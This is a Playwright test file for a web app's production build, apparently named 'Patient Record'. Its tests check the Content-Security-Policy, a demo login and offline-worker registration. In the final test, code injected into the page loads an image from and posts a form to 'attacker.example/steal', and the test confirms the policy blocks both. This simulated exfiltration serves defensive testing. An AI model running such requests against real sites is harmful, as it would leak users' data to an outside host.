import { expect, test } from '@playwright/test';
import type { Page } from '@playwright/test';
import { execFileSync, spawn } from 'node:child_process';
import type { ChildProcess } from 'node:child_process';
import { mkdirSync, mkdtempSync, readFileSync, rmSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { demoCredentials } from '../../server/fixtures/demo-credentials.js';

// The shipped (production) build, served by a development server of its own, which is also its API.
// The build itself takes a while on a busy machine.
test.describe.configure({ mode: 'serial', timeout: 180_000 });
test.use({ serviceWorkers: 'allow' });

let server: ChildProcess | null = null;
let origin = '';
let folder = '';

/** A development server of its own on a free port, serving the folder; gives its origin. */
function startServer(root: string): Promise<string> {
  // A group of its own: npx starts the server as its grandchild, which a kill of npx alone leaves running.
  const child = spawn('npx', ['tsx', 'server/main.ts', '--root', root, '--port', '0'], { stdio: ['ignore', 'pipe', 'inherit'], detached: true });
  server = child;
  return new Promise((resolve, reject) => {
    let printed = '';
    child.stdout.on('data', (chunk: Buffer) => {
      printed += chunk.toString();
      const port = /listening on \S*:(\d+)/.exec(printed)?.[1];
      if (port !== undefined) resolve(`http://localhost:${port}`);
    });
    child.once('exit', (code) => reject(new Error(`the server ended with ${String(code)}`)));
  });
}

test.beforeAll(async () => {
  folder = mkdtempSync(join(tmpdir(), 'shipped-build-'));
  const root = join(folder, 'dist');
  mkdirSync(root);
  origin = await startServer(root);
  const settings = JSON.parse(readFileSync('config/settings.production.json', 'utf8')) as Record<string, unknown>;
  const api = new URL(origin);
  Object.assign(settings, {
    productionServerHost: api.origin,
    productionServerWsHost: `ws://${api.host}`,
    staticDataContentServer: `${api.origin}/static-data`,
    appName: 'Patient Record',
    appShortName: 'Record',
  });
  const settingsFile = join(folder, 'settings.json');
  writeFileSync(settingsFile, JSON.stringify(settings));
  execFileSync('npx', ['vite', 'build', '--mode', 'production', '--outDir', root, '--emptyOutDir', '--logLevel', 'error'], {
    env: { ...process.env, APP_SETTINGS_FILE: settingsFile },
    stdio: 'pipe',
  });
});

test.afterAll(() => {
  if (server?.pid !== undefined && server.exitCode === null) process.kill(-server.pid, 'SIGTERM');
  if (folder !== '') rmSync(folder, { recursive: true, force: true });
});

/** Collects every refusal of the policy that the page reports, from its first script on. */
async function watchPolicy(page: Page): Promise<() => Promise<string[]>> {
  await page.addInitScript(() => {
    const refused: string[] = [];
    (window as unknown as { refusedByPolicy: string[] }).refusedByPolicy = refused;
    document.addEventListener('securitypolicyviolation', (event) => {
      refused.push(`${event.effectiveDirective} ${event.blockedURI}`);
    });
  });
  return () => page.evaluate(() => (window as unknown as { refusedByPolicy?: string[] }).refusedByPolicy ?? []);
}

test('the shipped page carries its policy, starts, signs in and registers its offline worker', async ({ page }) => {
  const refused = await watchPolicy(page);
  await page.goto(`${origin}/#/login`);

  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
  for (const directive of ["object-src 'none'", "base-uri 'none'", "form-action 'none'", "default-src 'self'"]) {
    expect(policy).toContain(directive);
  }
  expect(policy).not.toContain('opentok');

  const login = page.locator('page-login');
  const [credentials] = demoCredentials;
  await login.locator('#signinEmailOrPhone input').fill(credentials.email);
  await login.locator('#signinPassword input').fill(credentials.password);
  await login.locator('#loginButton').click();
  await expect(page.locator('page-dashboard .tiles').first()).toBeVisible();

  const workerState = await page.evaluate(async () => (await navigator.serviceWorker.ready).active?.state);
  expect(['activating', 'activated']).toContain(workerState);
  expect(await refused()).toEqual([]);
});

test('the shipped page refuses loads from another host and posts no form', async ({ page }) => {
  const refused = await watchPolicy(page);
  await page.goto(`${origin}/#/login`);
  await expect(page.locator('page-login #loginButton')).toBeVisible();
  await page.evaluate(() => {
    const picture = document.createElement('img');
    picture.src = 'https://attacker.example/receipt.png';
    const form = document.createElement('form');
    form.action = 'https://attacker.example/steal';
    form.method = 'post';
    document.body.append(picture, form);
    form.submit();
  });
  await expect.poll(refused).toEqual(
    expect.arrayContaining(['img-src https://attacker.example/receipt.png', 'form-action https://attacker.example/steal']),
  );
});
